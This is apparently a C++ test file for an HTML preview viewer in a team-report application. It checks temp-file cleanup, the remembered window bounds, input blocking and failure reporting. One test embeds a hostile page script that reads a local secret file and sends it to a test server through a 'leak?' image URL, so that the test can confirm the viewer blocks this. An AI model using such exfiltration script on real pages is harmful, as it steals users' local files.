// The preview through the real viewer program: the page in a private temporary file that is
// gone afterwards, bounds kept for the next preview, no network for a local page, the
// application's windows blocked meanwhile, and a message (and nothing stored) when the viewer
// cannot show the page.
#include "ReportSite.h"

#include "db/DatabaseGlobals.h"
#include "support/CountingWebServer.h"
#include "support/FakeMainWindow.h"
#include "support/PreviewDriver.h"
#include "support/QStringPrinter.h"
#include "support/ScriptedUIServices.h"
#include "support/TeamDatabase.h"
#include "web/CSSengine.h"
#include "web/ViewerProcess.h"
#include "web/WebPreview.h"
#include "web/wCSS.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <gtest/gtest.h>
#include <unistd.h>

namespace {

QStringList previewFiles()
{
    return QDir(QDir::tempPath()).entryList(QDir::Files | QDir::Hidden);
}

QString boundsText(const QRect& r)
{
    return QString("%1,%2,%3,%4").arg(r.x()).arg(r.y()).arg(r.width()).arg(r.height());
}

// Each test has a temporary folder of its own, so that the files it finds there are its own.
class ViewerTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ScriptedUIServices::Current().clear();
        ASSERT_TRUE(tmp_.isValid());
        oldTmp_ = qgetenv("TMPDIR");
        qputenv("TMPDIR", tmp_.path().toLocal8Bit());
        ASSERT_EQ(QDir::tempPath(), QDir(tmp_.path()).canonicalPath());
    }
    void TearDown() override
    {
        qputenv("TMPDIR", oldTmp_);
        ViewerProcess::SetProgramPath(QString());
        ViewerProcess::SetStartTimeLimit(std::chrono::seconds(60));
    }

private:
    QTemporaryDir tmp_;
    QByteArray oldTmp_;
};

} // namespace

TEST_F(ViewerTest, TheViewerShowsThePageOpensWhereItWasLeftAndLeavesNoFile)
{
    auto db = ReportSite::CreateTeam();
    // Batting, with Pitching grouped under it
    const QString page = WebSitePages(*db, ReportSite::Site(*db)).PageText(0, -1);

    QString file;
    bool fileThere = false;
    QRect shown;
    WhenPreviewLoaded([&](ViewerProcess& v) {
        file = v.LoadedAddress().toLocalFile();
        fileThere = QFileInfo(file).isFile();
        shown = v.ShownBounds();
    });
    EXPECT_TRUE(WebPreview::ShowPage(*db, page, WebPreview::kCannotLaunch));
    EXPECT_TRUE(fileThere) << file.toStdString();
    EXPECT_TRUE(file.startsWith(QDir::tempPath())) << file.toStdString();
    EXPECT_FALSE(QFileInfo::exists(file)) << "the preview's file is gone";
    EXPECT_EQ(previewFiles(), QStringList()) << "nothing left in the temporary folder";
    EXPECT_EQ(shown.size(), QSize(700, 550)) << "the first preview of a file";
    EXPECT_EQ(DatabaseGlobals::GetVariable(*db, WebPreview::kViewerBounds, ""), boundsText(shown));
    EXPECT_TRUE(ScriptedUIServices::Current().requests.isEmpty());

    // The next preview opens where the last one was left.
    DatabaseGlobals::SetVariable(*db, WebPreview::kViewerBounds, "100,110,500,400");
    QRect opened;
    WhenPreviewLoaded([&](ViewerProcess& v) { opened = v.ShownBounds(); });
    EXPECT_TRUE(WebPreview::ShowPage(*db, page, WebPreview::kCannotLaunch));
    EXPECT_EQ(opened, QRect(100, 110, 500, 400));
    EXPECT_EQ(DatabaseGlobals::GetVariable(*db, WebPreview::kViewerBounds, ""), "100,110,500,400");
}

TEST_F(ViewerTest, TheStyleWindowPreviewsItsSampleWithEditsNotYetApplied)
{
    FakeMainWindow fake;
    for (const QString& s : TeamDatabase::BaseballTableStatements())
        ASSERT_TRUE(fake.db.SQLExecute(s));
    DatabaseGlobals::SetVariable(fake.db, WebPreview::kViewerBounds, "100,110,500,400");
    wCSS w(fake);
    w.show();
    CSSengine::ReplaceStyleValue(".title", "background-color", "#123456");
    QString file;
    QByteArray bytes;
    QRect opened;
    WhenPreviewLoaded([&](ViewerProcess& v) {
        opened = v.ShownBounds();
        file = v.LoadedAddress().toLocalFile();
        QFile f(file);
        if (f.open(QIODevice::ReadOnly))
            bytes = f.readAll();
    });
    QTest::mouseClick(w.bPreview, Qt::LeftButton);
    EXPECT_TRUE(bytes.contains("#123456")) << "the edited style sheet is in the page";
    EXPECT_EQ(opened, QRect(100, 110, 500, 400));
    EXPECT_FALSE(QFileInfo::exists(file));
    EXPECT_EQ(previewFiles(), QStringList()) << "nothing left in the temporary folder";
    EXPECT_EQ(DatabaseGlobals::GetVariable(fake.db, "MasterStyles.css", "<none>"), "<none>");
}

TEST_F(ViewerTest, ALocalPageReachesNoNetworkAndReadsNoOtherFile)
{
    CountingWebServer server;
    ASSERT_TRUE(server.Listening());
    QTemporaryDir dir;
    QFile secret(dir.filePath("secret.txt"));
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write("secret");
    secret.close();
    const QString net = server.Address();
    const QString secretUrl = QUrl::fromLocalFile(secret.fileName()).toString();
    // Whatever the page could read it would send to the server; it can neither read nor send.
    const QString page = "<html><body><img src='" + net + "a.png'><script src='" + net +
                         "c.js'></script><script>"
                         "function send(t) { new Image().src = '" +
                         net +
                         "leak?' + encodeURIComponent(t); }"
                         "fetch('" +
                         secretUrl +
                         "').then(function (r) { return r.text(); })"
                         "  .then(send, function () { send('denied'); });"
                         "fetch('" +
                         net +
                         "d').catch(function () {});"
                         "setTimeout(function () { location.href = '" +
                         net +
                         "away'; }, 50);"
                         "</script></body></html>";
    auto db = ReportSite::CreateTeam();
    WhenPreviewLoaded([&](ViewerProcess&) { QTest::qWait(1000); });
    EXPECT_TRUE(WebPreview::ShowPage(*db, page, WebPreview::kCannotLaunch));
    QTest::qWait(100);
    EXPECT_EQ(server.Connections(), 0);
}

TEST_F(ViewerTest, WhileThePreviewRunsTheApplicationsWindowsTakeNoInput)
{
    auto db = ReportSite::CreateTeam();
    QWidget window;
    auto* edit = new QLineEdit(&window);
    auto* button = new QPushButton("Save", &window);
    button->move(0, 40);
    int clicks = 0;
    QObject::connect(button, &QPushButton::clicked, [&] { ++clicks; });
    window.show();
    bool closed = true;
    WhenPreviewLoaded([&](ViewerProcess&) {
        edit->setFocus();
        QTest::keyClicks(edit, "abc");
        QTest::mouseClick(button, Qt::LeftButton);
        closed = window.close();
    });
    EXPECT_TRUE(WebPreview::ShowPage(*db, "<p>x</p>", WebPreview::kCannotLaunch, &window));
    EXPECT_EQ(edit->text(), "");
    EXPECT_EQ(clicks, 0);
    EXPECT_FALSE(closed);
    EXPECT_TRUE(window.isVisible());
    // Afterwards the window is the application's again.
    QTest::keyClicks(edit, "abc");
    EXPECT_EQ(edit->text(), "abc");
}

TEST_F(ViewerTest, AViewerThatDoesNotRunIsReportedAndNothingIsStored)
{
    QTemporaryDir bin;
    auto script = [&](const char* name, const QByteArray& body) {
        QFile f(bin.filePath(name));
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("#!/bin/sh\n" + body + "\n");
        f.close();
        f.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        return f.fileName();
    };
    struct Case {
        const char* what;
        QString program;
    };
    const QList<Case> cases{
        {"missing", bin.filePath("none")},
        {"not a program", script("plain", "")},
        {"crashes", script("crash", "read line; kill -SEGV $$")},
        {"ends without a word", script("quiet", "read line; exit 0")},
        {"shows and crashes",
         script("shows", "read line; echo '{\"event\":\"shown\",\"bounds\":[1,2,300,200]}';"
                         " kill -ABRT $$")},
        {"never shows its window", script("slow", "read line; exec sleep 20")},
        {"writes a line without end", script("chatty", "read line; exec cat /dev/zero")},
    };
    QFile::setPermissions(cases[1].program, QFileDevice::ReadOwner); // not executable
    ViewerProcess::SetStartTimeLimit(std::chrono::milliseconds(1500));
    auto db = ReportSite::CreateTeam();
    auto& ui = ScriptedUIServices::Current();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        ui.clear();
        ViewerProcess::SetProgramPath(c.program);
        EXPECT_FALSE(WebPreview::ShowPage(*db, "<p>x</p>", WebPreview::kCannotLaunch));
        ASSERT_EQ(ui.requests.size(), 1);
        EXPECT_EQ(ui.requests[0].text, "The HTML Viewer could not be launched");
        EXPECT_EQ(ui.requests[0].buttons, QStringList({"OK"}));
        EXPECT_EQ(DatabaseGlobals::GetVariable(*db, WebPreview::kViewerBounds, "<none>"), "<none>");
        EXPECT_EQ(previewFiles(), QStringList());
        EXPECT_EQ(ViewerProcess::Running(), nullptr);
    }
}

TEST_F(ViewerTest, AFileThatCannotBeWrittenIsReportedAndNoViewerStarted)
{
    // A folder in which not even root can make a file.
    qputenv("TMPDIR", "/proc");
    auto db = ReportSite::CreateTeam();
    bool started = false;
    WhenPreviewLoaded([&](ViewerProcess&) { started = true; }, true);
    EXPECT_FALSE(WebPreview::ShowPage(*db, "<p>x</p>", WebPreview::kCannotLaunch));
    QTest::qWait(50);
    EXPECT_FALSE(started);
    auto& ui = ScriptedUIServices::Current();
    ASSERT_EQ(ui.requests.size(), 1);
    EXPECT_EQ(ui.requests[0].text, "The HTML Viewer could not be launched");
    EXPECT_EQ(ui.requests[0].buttons, QStringList({"OK"}));
    EXPECT_EQ(DatabaseGlobals::GetVariable(*db, WebPreview::kViewerBounds, "<none>"), "<none>");
}

TEST_F(ViewerTest, AWebAddressIsShownOnlyWithTheEnginesSandbox)
{
    CountingWebServer server("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<p>club</p>");
    ASSERT_TRUE(server.Listening());
    auto db = ReportSite::CreateTeam();
    const QUrl address(server.Address(QStringLiteral("club")));
    QUrl loaded;
    WhenPreviewLoaded([&](ViewerProcess& v) { loaded = v.LoadedAddress(); });
    const bool shown = WebPreview::ShowAddress(*db, address);
    auto& ui = ScriptedUIServices::Current();
    if (getuid() == 0 && geteuid() == 0) {
        // As root the engine has no sandbox: only our own pages are shown.
        EXPECT_FALSE(shown);
        ASSERT_EQ(ui.requests.size(), 1);
        EXPECT_EQ(ui.requests[0].text, "The HTML Viewer could not be launched");
        EXPECT_EQ(server.Connections(), 0);
        EXPECT_EQ(DatabaseGlobals::GetVariable(*db, WebPreview::kViewerBounds, "<none>"), "<none>");
    } else {
        EXPECT_TRUE(shown);
        EXPECT_EQ(loaded, address);
        EXPECT_GE(server.Connections(), 1);
        EXPECT_TRUE(ui.requests.isEmpty());
    }
}

TEST(WebPreview, LinkAddressIsTheBodysFirstLine)
{
    struct Case {
        QString body;
        QString address;
    };
    const QList<Case> cases{
        {"https://example.org/team\r\nsecond line", "https://example.org/team"},
        {"www.example.org\nmore", "http://www.example.org"},
        {"  http://example.org/a b  ", "http://example.org/a%20b"},
        {"", ""},
        {"\nhttp://example.org", ""},
    };
    for (const Case& c : cases)
        EXPECT_EQ(WebPreview::LinkAddress(c.body).toString(QUrl::FullyEncoded), c.address)
            << c.body.toStdString();
}
